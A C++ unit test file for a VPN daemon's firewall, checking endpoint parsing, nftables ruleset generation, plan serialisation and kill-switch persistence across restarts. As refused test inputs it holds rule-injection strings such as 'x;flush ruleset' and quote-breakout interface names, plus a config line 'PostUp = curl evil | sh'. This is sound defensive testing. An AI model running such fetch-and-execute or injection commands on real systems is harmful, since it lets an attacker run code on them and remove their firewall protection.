/*
 * Checks the firewall from text to service: endpoint literals are parsed, plans are rendered as
 * nftables rulesets, and plans and start requests go through their encoded forms and back. These
 * tests work on strings and values alone. The service tests then run TunnelService over a
 * recording firewall and an engine that refuses to create an interface, so the wish to block is
 * seen apart from any real tunnel. That wish goes from the start request to the firewall and to a
 * file beside the state file, from which a later service instance restores it.
 */
#include "provider/firewall.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <fstream>

#include "contract/protocol.h"
#include "provider/tunnel_service.h"
#include "tests/provider/service_fakes.h"
#include "tests/support/temp_dir.h"

namespace brem::tunneld {
namespace {

// The result is dereferenced unchecked, here and in endpoint(), so pass only literals that are
// known to parse.
IpAddress address(const char* text) { return *parseIpAddress(text); }

FirewallEndpoint endpoint(const char* text) { return *parseFirewallEndpoint(text); }

bool contains(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

TEST(FirewallEndpointTest, OnlyTheStrictLiteralFormIsTaken) {
  struct Case {
    const char* text;
    const char* canonical;  // nullptr: refused
  };
  // Ports run from 1 to 65535, so 0 and 65536 mark both edges. IPv6 needs brackets, because in
  // tcp:2001:db8::1:443 the port could not be told from the address, and IPv4 may not have them.
  // The accepted IPv6 form comes back in lower case. Anything before or after the literal, even a
  // newline, is refused, since the text ends up inside firewall rules.
  const std::vector<Case> cases = {
      {"udp:192.0.2.1:51820", "udp:192.0.2.1:51820"},
      {"tcp:[2001:DB8::1]:443", "tcp:[2001:db8::1]:443"},
      {"tcp:192.0.2.1:0", nullptr},
      {"tcp:192.0.2.1:65536", nullptr},
      {"tcp:192.0.2.1:+443", nullptr},
      {"tcp:192.0.2.1", nullptr},
      {"icmp:192.0.2.1:1", nullptr},
      {"tcp:2001:db8::1:443", nullptr},
      {"tcp:[192.0.2.1]:443", nullptr},
      {"tcp:api.example.com:443", nullptr},
      {"tcp:192.0.2.1:443 accept", nullptr},
      {"tcp:192.0.2.1:443\n", nullptr},
      {"tcp:192.0.2.1/0:443", nullptr},
      {"tcp:192.0.2.1; flush ruleset:443", nullptr},
  };
  for (const auto& testCase : cases) {
    auto parsed = parseFirewallEndpoint(testCase.text);
    if (testCase.canonical == nullptr) {
      EXPECT_FALSE(parsed) << testCase.text;
    } else {
      // ASSERT rather than EXPECT, because the next line dereferences the result.
      ASSERT_TRUE(parsed) << testCase.text;
      EXPECT_EQ(parsed->text(), testCase.canonical);
    }
  }
}

TEST(FirewallRulesetTest, InterfaceNamesThatCouldBreakOutOfTheTextAreRefused) {
  // The rules hold the name between double quotes, so a quote in it would end the string and let
  // the rest be read as rule text. The sixteen-character name is one too long: Linux interface
  // names have at most 15 characters plus the terminating null.
  for (const char* name : {"", "brem0\" accept", "a b", "x;flush ruleset", "brem0\n", "sixteen-chars-xx", "..", "é"}) {
    // The values are, in order, the owner, the kill switch, the interface, the DNS servers, the
    // session's endpoints and the extra allowances.
    FirewallPlan plan{0, true, name, {}, {}, {}};
    EXPECT_THROW((void)firewallRuleset(plan), std::invalid_argument) << name;
    EXPECT_FALSE(isValidInterfaceName(name)) << name;
  }
  EXPECT_NO_THROW((void)firewallRuleset(FirewallPlan{0, true, "wg-home.1_x", {}, {}, {}}));
}

TEST(FirewallRulesetTest, EachShapeHoldsItsRulesAndOnlyOurTable) {
  // Both cases use this one plan and change only killSwitch, so every difference between the two
  // texts comes from that flag. The allowance on port 8443 shows it: it is needed where the policy
  // is drop and left out where the policy is accept.
  FirewallPlan plan{1000,
                    true,
                    "brem0",
                    {address("10.98.0.1"), address("fd00::53")},
                    {endpoint("udp:198.18.78.1:51820"), endpoint("tcp:[2001:db8::7]:443")},
                    {endpoint("tcp:198.18.79.1:8443")}};
  // The strings are fragments looked for anywhere in the ruleset, so "flush" under `absent` rules
  // out a flush of any kind.
  struct Case {
    const char* what;
    bool killSwitch;
    std::vector<std::string> present;
    std::vector<std::string> absent;
  };
  const std::vector<Case> cases = {
      {"kill switch",
       true,
       {"type filter hook output priority filter; policy drop;", "oifname \"lo\" accept",
        "ip daddr 198.18.78.1 udp dport 51820 accept", "ip6 daddr 2001:db8::7 tcp dport 443 accept",
        "ip daddr 198.18.79.1 tcp dport 8443 accept", "udp sport 68 udp dport 67 accept",
        "meta nfproto ipv6 oifname != \"brem0\" drop",
        "oifname != \"brem0\" meta l4proto { tcp, udp } th dport { 53, 853 } drop",
        "ip daddr != { 10.98.0.1 } drop", "ip6 daddr != { fd00::53 } drop", "oifname \"brem0\" accept",
        "type filter hook input priority filter; policy drop;", "ct state established,related accept"},
       {"flush", "ruleset"}},
      {"leak guard",
       false,
       {"type filter hook output priority filter; policy accept;", "ip daddr 198.18.78.1 udp dport 51820 accept",
        "meta nfproto ipv6 oifname != \"brem0\" drop", "ip daddr != { 10.98.0.1 } drop"},
       {"policy drop", "8443", "udp dport 67", "chain input", "oifname \"brem0\" accept", "flush"}},
  };
  for (const auto& testCase : cases) {
    plan.killSwitch = testCase.killSwitch;
    std::string text = firewallRuleset(plan);
    // Replaced whole in one transaction, and no other table named.
    EXPECT_TRUE(text.starts_with("table inet brem_vpn\ndelete table inet brem_vpn\ntable inet brem_vpn {\n"))
        << testCase.what;
    // The three are the opening declaration, the delete and the new definition. Declaring the
    // table first lets the delete succeed when no such table exists yet; otherwise it would fail
    // and take the whole transaction with it.
    std::size_t tables = 0;
    for (std::size_t at = text.find("table "); at != std::string::npos; at = text.find("table ", at + 1)) ++tables;
    EXPECT_EQ(tables, 3u) << testCase.what;
    for (const auto& rule : testCase.present) EXPECT_TRUE(contains(text, rule)) << testCase.what << ": " << rule;
    for (const auto& rule : testCase.absent) EXPECT_FALSE(contains(text, rule)) << testCase.what << ": " << rule;
    // The session's endpoint is let through before any limit could drop it.
    EXPECT_LT(text.find("udp dport 51820 accept"), text.find("meta nfproto ipv6 oifname")) << testCase.what;
  }

  // Without DNS servers, DNS goes only through the tunnel; with IPv4 servers only, IPv6 DNS
  // is dropped outright.
  plan.dnsServers.clear();
  // killSwitch is still false from the last case, so this check and the next are made on the leak
  // guard's text.
  EXPECT_FALSE(contains(firewallRuleset(plan), "daddr !="));
  plan.dnsServers = {address("10.98.0.1")};
  EXPECT_TRUE(contains(firewallRuleset(plan), "meta nfproto ipv6 meta l4proto { tcp, udp } th dport { 53, 853 } drop"));
  // Removal uses the same declare-then-delete pair, so it also works when the table is not there.
  EXPECT_EQ(firewallRemovalRuleset(), "table inet brem_vpn\ndelete table inet brem_vpn\n");
}

TEST(FirewallPlanJsonTest, RoundTripsAndRefusesWhatItDidNotWrite) {
  FirewallPlan plan{4242, true, "brem0", {address("10.98.0.1")}, {endpoint("udp:198.18.78.1:51820")},
                    {endpoint("tcp:[::1]:8443")}};
  EXPECT_EQ(parseFirewallPlanJson(firewallPlanJson(plan)), plan);
  // The last four texts are well-formed JSON with one bad value each: a quote in the interface
  // name, words after a DNS address, a host name as endpoint, a negative owner. Stored plans
  // become rule text again, so they are held to the same strict forms as fresh input.
  for (const char* text : {"", "[]", "{}", R"({"owner":1,"kill_switch":true,"interface":"a\"b","dns":[],"endpoints":[],"allowed":[]})",
                           R"({"owner":1,"kill_switch":true,"interface":"brem0","dns":["10.0.0.1 accept"],"endpoints":[],"allowed":[]})",
                           R"({"owner":1,"kill_switch":true,"interface":"brem0","dns":[],"endpoints":["tcp:x:1"],"allowed":[]})",
                           R"({"owner":-1,"kill_switch":true,"interface":"brem0","dns":[],"endpoints":[],"allowed":[]})"}) {
    EXPECT_FALSE(parseFirewallPlanJson(text)) << text;
  }
}

TEST(KillSwitchProtocolTest, TheStartRequestCarriesTheWishAndCheckedAllowances) {
  protocol::StartRequest request;
  request.wgQuickConfig = "[Interface]\n";
  request.uid = 1000;
  request.killSwitch = true;
  request.killSwitchAllow = {endpoint("tcp:198.18.79.1:8443"), endpoint("tcp:[2001:db8::1]:443")};
  // std::get throws if the parser returned another kind of request, which fails the test as well.
  auto parsed = std::get<protocol::StartRequest>(protocol::parseRequest(protocol::encodeRequest(request)));
  EXPECT_TRUE(parsed.killSwitch);
  EXPECT_EQ(parsed.killSwitchAllow, request.killSwitchAllow);
  request.killSwitch = false;
  request.killSwitchAllow.clear();
  EXPECT_FALSE(std::get<protocol::StartRequest>(protocol::parseRequest(protocol::encodeRequest(request))).killSwitch);

  // Builds the message field by field, because a typed StartRequest cannot hold values such as
  // "yes" for its bool or a host name as an allowance.
  auto withField = [](const std::string& key, const std::string& value) {
    protocol::Message message;
    message.add("start", "1");
    message.add("UID", "1000");
    message.add("WgQuickConfig", "[Interface]");
    message.add(key, value);
    return message;
  };
  for (const auto& [key, value] : std::vector<std::pair<std::string, std::string>>{
           {"KillSwitch", "2"}, {"KillSwitch", "yes"}, {"KillSwitchAllow", "tcp:evil.example:443"},
           {"KillSwitchAllow", "tcp:0.0.0.0/0:443"}, {"KillSwitchAllow", "tcp:1.2.3.4:443 accept"}}) {
    try {
      (void)protocol::parseRequest(withField(key, value));
      ADD_FAILURE() << key << "=" << value;
    } catch (const protocol::ProtocolError& error) {
      EXPECT_EQ(error.errnoValue(), EINVAL);
    }
  }
  protocol::Message many = withField("KillSwitch", "1");
  // `<=` adds one allowance more than the maximum; withField put in only the KillSwitch field.
  for (std::size_t i = 0; i <= protocol::kMaximumKillSwitchAllowances; ++i) many.add("KillSwitchAllow", "tcp:192.0.2.1:443");
  EXPECT_THROW((void)protocol::parseRequest(many), protocol::ProtocolError);
}

// The service's wish handling without root: a firewall that records, an engine never reached.
using fakes::RecordingFirewall;

// createInterface throws, so a start that got as far as the engine would fail there and touch no
// network.
class UnusedEngine final : public WireGuardEngine {
 public:
  [[nodiscard]] std::string kind() const override { return "none"; }
  void createInterface(const std::string&, UndoLog&) override { throw std::runtime_error("no engine here"); }
  void configure(const std::string&, const WgConfig&, const std::string&, std::uint32_t) override {}
  [[nodiscard]] std::string get(const std::string&) override { throw std::runtime_error("no engine here"); }
};

class KillSwitchServiceTest : public ::testing::Test {
 protected:
  // Each call makes a new service over the same state path and the same log. Calling it again
  // after destroying the first service stands for a restart of the daemon.
  std::unique_ptr<TunnelService> makeService() {
    ServiceSettings settings;
    settings.stateFile = dir_.path() / "tunneld.state";
    return std::make_unique<TunnelService>(settings, std::make_unique<UnusedEngine>(), [] { return 1000; },
                                           std::make_unique<RecordingFirewall>(log_));
  }
  // The tests expect EINVAL for this configuration, so no tunnel comes up and only the handling of
  // the wish is left to observe. The allowance is sent even when killSwitch is false.
  protocol::StartRequest refusedStart(bool killSwitch, uid_t uid = 1000) {
    protocol::StartRequest request;
    request.wgQuickConfig = "[Interface]\nPostUp = curl evil | sh\n";
    request.uid = uid;
    request.killSwitch = killSwitch;
    request.killSwitchAllow = {endpoint("tcp:198.18.79.1:8443")};
    return request;
  }
  std::filesystem::path wishFile() const { return dir_.path() / "tunneld.state.killswitch"; }

  testing::TempDir dir_;
  // Shared with the RecordingFirewall, so the recorded state can still be read after the service
  // that owned the firewall is gone.
  std::shared_ptr<RecordingFirewall::Log> log_ = std::make_shared<RecordingFirewall::Log>();
};

TEST_F(KillSwitchServiceTest, BlockingStartsWithTheAskingAndEndsOnlyWithAStopOrAStartWithoutIt) {
  auto service = makeService();
  service->restoreLeftovers();
  EXPECT_EQ(log_->calls, std::vector<std::string>{"remove"});  // no wish: nothing of ours may stay

  // The start fails, yet the block and the wish file stay: a user who asked for blocking must not
  // fall back to open traffic because the tunnel did not come up.
  EXPECT_EQ(service->handle(refusedStart(true), 1000).errnoValue, EINVAL);
  ASSERT_TRUE(log_->current);
  EXPECT_TRUE(log_->current->killSwitch);
  EXPECT_EQ(log_->current->allowed, std::vector<FirewallEndpoint>{endpoint("tcp:198.18.79.1:8443")});
  EXPECT_TRUE(std::filesystem::exists(wishFile()));
  protocol::Answer status = service->handle(protocol::StatusRequest{}, 1000);
  EXPECT_EQ(*status.fields.find("status"), "1");
  EXPECT_EQ(*status.fields.find("kill_switch"), "1");

  // Shutdown keeps the block, and the next run puts the same wish back.
  service->shutdown();
  // Destroying the service as well shows that neither shutdown nor the destructor lifts the block.
  service.reset();
  EXPECT_TRUE(log_->current);
  // Cleared so that the comparison below sees only the calls of the second run. It expects a
  // single "block" with no "remove" before it, which would open a gap.
  log_->calls.clear();
  service = makeService();
  service->restoreLeftovers();
  EXPECT_EQ(log_->calls, std::vector<std::string>{"block"});
  // Nobody has asked this second service for anything, so the owner can only come from the wish
  // file.
  EXPECT_EQ(log_->current->owner, 1000u);

  // Another user may not lift it; the owner's stop does.
  EXPECT_EQ(service->handle(protocol::StopRequest{}, 1001).errnoValue, EPERM);
  EXPECT_TRUE(service->handle(protocol::StopRequest{}, 1000).ok());
  EXPECT_FALSE(log_->current);
  EXPECT_FALSE(std::filesystem::exists(wishFile()));
  EXPECT_FALSE(service->isBlocking());

  // A start without the switch does not block, even when it fails.
  EXPECT_EQ(service->handle(refusedStart(false), 1000).errnoValue, EINVAL);
  EXPECT_FALSE(log_->current);
}

TEST_F(KillSwitchServiceTest, AWishFileThatCannotBeReadStillBlocks) {
  // The file exists but is not complete JSON, so the wish is known only by the file being there.
  std::ofstream(wishFile()) << "{ truncated";
  auto service = makeService();
  service->restoreLeftovers();
  ASSERT_TRUE(log_->current);
  EXPECT_TRUE(log_->current->killSwitch);
  // No allowance can be recovered from the broken file, so the block is restored without any.
  EXPECT_TRUE(log_->current->allowed.empty());
  // The broken file names no usable owner, so the stop is sent as uid 0, which can still lift the
  // block.
  EXPECT_TRUE(service->handle(protocol::StopRequest{}, 0).ok());
  EXPECT_FALSE(log_->current);
}

}  // namespace
}  // namespace brem::tunneld
